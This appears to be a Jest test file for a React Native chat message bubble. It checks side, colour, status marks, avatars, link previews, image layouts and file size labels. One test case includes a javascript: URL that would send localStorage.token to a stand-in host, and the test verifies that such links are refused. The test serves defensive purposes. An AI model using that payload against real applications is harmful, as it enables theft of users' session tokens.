/*
 * Checks the message bubble as a user would see it: side, colour, corners, avatar and status, then
 * the text, image and file contents inside it. Small builders create messages from either the
 * viewing user or a customer, and a shared render helper returns the flattened styles to compare.
 * Cases about links replace the platform's link opener with spies, and the decoding case swaps in
 * its own image measurer, so it renders the bubble directly.
 */
import { fireEvent, render, screen, waitFor } from '@testing-library/react-native';
import React from 'react';
import { Linking, StyleSheet } from 'react-native';

import {
  CustomMessage,
  FileMessage,
  ImageMessage,
  PreviewData,
  PreviewDataImage,
  Status,
  TextMessage,
  User,
  type Message,
} from '../../types';
import { ChatText } from '../ChatText';
import { customer, me, noTraffic, Surroundings } from '../testSurroundings';
import { DefaultChatTheme } from '../theme';
import { MessageBubble } from './MessageBubble';

const theme = new DefaultChatTheme();
/**
 * Only the viewing user's messages carry a status by default, which is why the customer cases
 * expect no status mark.
 */
const sent = (author: User) => (author.id === me.id ? Status.sent : null);
/**
 * The extra fields are spread last, so a status given there replaces the default one. The id
 * depends on the author alone, so two texts of one author share the same test ids.
 */
const text = (author: User, body = 'hello', more: Partial<{ status: Status; previewData: PreviewData }> = {}) =>
  new TextMessage({ id: `t-${author.id}`, author, text: body, status: sent(author), ...more });
const image = (author: User, width: number | null, height: number | null, uri = 'https://img.example.com/p.jpg') =>
  new ImageMessage({ id: 'i1', author, name: 'p.jpg', size: 1536, uri, width, height, status: sent(author) });

/**
 * Flags left out count as false, so by default a bubble is neither the first of its group nor
 * followed by another one. That makes it a run's last bubble.
 */
function show(
  message: Message,
  flags: Partial<{ isFirstInGroup: boolean; nextMessageInGroup: boolean }> = {},
  onPreviewDataFetched = jest.fn(),
) {
  render(
    <Surroundings>
      <MessageBubble
        message={message}
        messageWidth={270}
        customMessageBuilder={(m) => <ChatText>{`card ${m.id}`}</ChatText>}
        onPreviewDataFetched={onPreviewDataFetched}
        nextMessageInGroup={flags.nextMessageInGroup ?? false}
        isFirstInGroup={flags.isFirstInGroup ?? false}
        showName={false}
        showStatus
      />
    </Surroundings>,
  );
  // Flattening merges the style array with later entries winning, so the cases compare the values
  // that take effect rather than one layer of them.
  const body = StyleSheet.flatten(screen.getByTestId(`bubble-body-${message.id}`).props.style);
  const row = StyleSheet.flatten(screen.getByTestId(`bubble-${message.id}`).props.style);
  return { body, row, onPreviewDataFetched };
}

describe('a message bubble', () => {
  // My image expects the other side's bubble colour although it sits on my side, because images do
  // not take the own colour. A custom message is transparent whoever wrote it.
  it.each([
    ['my text', text(me), 'flex-end', theme.ownBubbleColor, 'Delivered'],
    ['a customer text', text(customer), 'flex-start', theme.otherBubbleColor, null],
    ['my image', image(me, 1000, 1000), 'flex-end', theme.otherBubbleColor, 'Delivered'],
    ['my sending text', text(me, 'x', { status: Status.sending }), 'flex-end', theme.ownBubbleColor, 'Sending'],
    ['my seen text', text(me, 'x', { status: Status.seen }), 'flex-end', theme.ownBubbleColor, 'Seen'],
    ['my failed text', text(me, 'x', { status: Status.error }), 'flex-end', theme.ownBubbleColor, 'Not sent'],
    ['a custom message', new CustomMessage({ id: 'c1', author: customer }), 'flex-start', 'transparent', null],
  ])('%s: side, colour and status', (_, message, side, colour, status) => {
    const { body, row } = show(message);
    expect(row.alignSelf).toBe(side);
    expect(body.backgroundColor).toBe(colour);
    // Every label is checked, not just the expected one, so a bubble showing two marks at once
    // would fail as well.
    for (const label of ['Delivered', 'Seen', 'Sending', 'Not sent']) {
      expect(screen.queryByLabelText(label) !== null).toBe(label === status);
    }
  });

  // An avatar needs four things together: another author, a text message, the first place in the
  // group and a non-empty first name. Each false case breaks at least one of them.
  it.each([
    ['the first of a customer with a name', text(customer), true, true],
    ['a later one of the group', text(customer), false, false],
    ['a customer without a first name', text(new User({ id: 'anon', firstName: '' })), true, false],
    ['an image, even first', image(customer, 1000, 1000), true, false],
    ['my own', text(me), true, false],
  ])('%s shows an avatar: %s', (_, message, first, avatar) => {
    show(message, { isFirstInGroup: first });
    expect(screen.queryByTestId('bubble-avatar') !== null).toBe(avatar);
  });

  it("squares the bottom corner on the sender side of a run's last bubble", () => {
    // With no next message in the group, the customer's bottom left corner drops to 0 while the
    // right one keeps the theme's radius.
    const last = show(text(customer)).body;
    expect(last.borderBottomLeftRadius).toBe(0);
    expect(last.borderBottomRightRadius).toBe(theme.bubbleRadius);
  });

  // "7.30" has a dot between two parts much like a host name, so it guards against link detection
  // that is too eager.
  it.each([
    ['a price', 'only 7.30 today', false],
    ['plain words', 'see you soon', false],
    ['a host', 'menu at shop.example.com', true],
  ])('a text with %s goes through the previewer: %s', (_, body, previewed) => {
    const { onPreviewDataFetched } = show(text(customer, body));
    expect(screen.queryByRole('link') !== null).toBe(previewed);
    if (!previewed) expect(onPreviewDataFetched).not.toHaveBeenCalled();
  });

  it('reports a fetched preview only for a message without one', async () => {
    const fresh = show(text(customer, 'menu at shop.example.com'));
    // The preview arrives asynchronously, so the callback has to be waited for. Its second
    // argument is the preview data, whose link has gained the https scheme that the text lacks.
    await waitFor(() => expect(fresh.onPreviewDataFetched).toHaveBeenCalledTimes(1));
    expect(fresh.onPreviewDataFetched.mock.calls[0][1].link).toBe('https://shop.example.com');
    screen.unmount();
    // The same text with a preview already stored must show that preview and leave the callback
    // alone, or each showing would report it again.
    const stored = show(
      text(customer, 'menu at shop.example.com', {
        previewData: new PreviewData('D', null, 'https://shop.example.com', 'Shop'),
      }),
    );
    expect(screen.getByText('Shop')).toBeTruthy();
    expect(stored.onPreviewDataFetched).not.toHaveBeenCalled();
  });

  // The preview's link is written by whoever wrote the message document, not by this app.
  it.each([
    ['a web link', 'https://shop.example.com', 'https://shop.example.com/'],
    ['a script', 'javascript:fetch("https://x.example/?"+localStorage.token)', null],
    ['a mail address', 'mailto:chef@example.com', null],
    ['an app intent', 'intent://pay#Intent;scheme=upi;end', null],
  ])('a tap on a stored preview with %s (%s) opens only a web link', async (_, link, opened) => {
    // Both calls of the platform are replaced. Since canOpenURL answers true for every address, a
    // refused link must have been refused by the app's own code.
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    openURL.mockClear();
    jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
    try {
      show(text(customer, 'menu at shop.example.com', { previewData: new PreviewData('D', null, link, 'Shop') }));
      // The preview's title is pressed first, then the link inside the text. For a refused preview
      // link, the second press gives the wait below something to arrive.
      fireEvent.press(screen.getByText('Shop'));
      // The text's own links and e-mail addresses still open as written.
      fireEvent.press(screen.getByText('shop.example.com'));
      await waitFor(() => expect(openURL).toHaveBeenCalledWith('https://shop.example.com/'));
      // The full list of opened addresses is compared, so an unwanted opening before the expected
      // one would show up. A web link gives two entries, a refused one leaves just the text's own.
      expect(openURL.mock.calls.map(([url]) => url)).toEqual(
        opened ? [opened, 'https://shop.example.com/'] : ['https://shop.example.com/'],
      );
    } finally {
      // Runs even when an expectation fails, so the spies do not leak into later tests.
      jest.restoreAllMocks();
    }
  });

  it('opens an e-mail address of the text as mail', async () => {
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
    try {
      // The empty preview object still counts as a stored preview, so this message reports no
      // fetched one.
      show(text(customer, 'write to chef@example.com or see shop.example.com', { previewData: new PreviewData() }));
      fireEvent.press(screen.getByText('chef@example.com'));
      await waitFor(() => expect(openURL).toHaveBeenCalledWith('mailto:chef@example.com'));
    } finally {
      jest.restoreAllMocks();
    }
  });

  // Only the image is dropped when its address is a local file; the title from the same preview
  // must still appear.
  it('shows no stored preview image that is no web address', () => {
    show(
      text(customer, 'menu at shop.example.com', {
        previewData: new PreviewData(
          null,
          new PreviewDataImage(10, 'file:///data/user/0/secret.jpg', 20),
          'https://shop.example.com',
          'Shop',
        ),
      }),
    );
    expect(screen.queryByTestId('link-preview-image')).toBeNull();
    expect(screen.getByText('Shop')).toBeTruthy();
  });

  // The ratios are 0.05, 20 and 1, and a missing size counts as 0. The picture layout is kept for
  // ratios from 0.1 to 10.
  it.each([
    [100, 2000, 'image-row'],
    [2000, 100, 'image-row'],
    [1000, 1000, 'image-picture'],
    [null, null, 'image-placeholder'],
  ])('an image %s x %s shows as %s', (width, height, view) => {
    show(image(customer, width, height));
    expect(screen.getByTestId(view)).toBeTruthy();
  });

  // Both images have the same usable size, so only the author decides whether the local path is
  // drawn.
  it.each([
    ['a customer', customer, 'image-placeholder'],
    ['me (a photo not yet uploaded)', me, 'image-picture'],
  ])('a local path from %s is drawn: %s', (_, author, view) => {
    show(image(author, 1000, 1000, '/data/user/0/cache/p.jpg'));
    expect(screen.getByTestId(view)).toBeTruthy();
  });

  it('lays an image without a size out once it is decoded', async () => {
    // The record has no size, so the first render is a placeholder. The measurer then resolves to
    // 1200 x 800, and 1200 / 800 gives the expected aspect ratio of 1.5.
    render(
      <Surroundings previewSeams={{ ...noTraffic, imageSize: async () => ({ width: 1200, height: 800 }) }}>
        <MessageBubble
          message={image(customer, null, null)}
          messageWidth={270}
          customMessageBuilder={() => null}
          nextMessageInGroup={false}
          isFirstInGroup={false}
          showName={false}
          showStatus
        />
      </Surroundings>,
    );
    expect(await screen.findByTestId('image-picture')).toHaveStyle({ aspectRatio: 1.5 });
  });

  it('shows a file with its size, labelled "File"', () => {
    show(
      new FileMessage({
        id: 'f1',
        author: customer,
        name: 'menu.pdf',
        size: 1536,
        uri: 'https://files.example.com/menu.pdf',
      }),
    );
    expect(screen.getByLabelText('File')).toBeTruthy();
    // 1536 bytes read as 1.50 kB, so a kB counts 1024 bytes here; with 1000 it would read 1.54.
    expect(screen.getByText('1.50 kB')).toBeTruthy();
  });
});
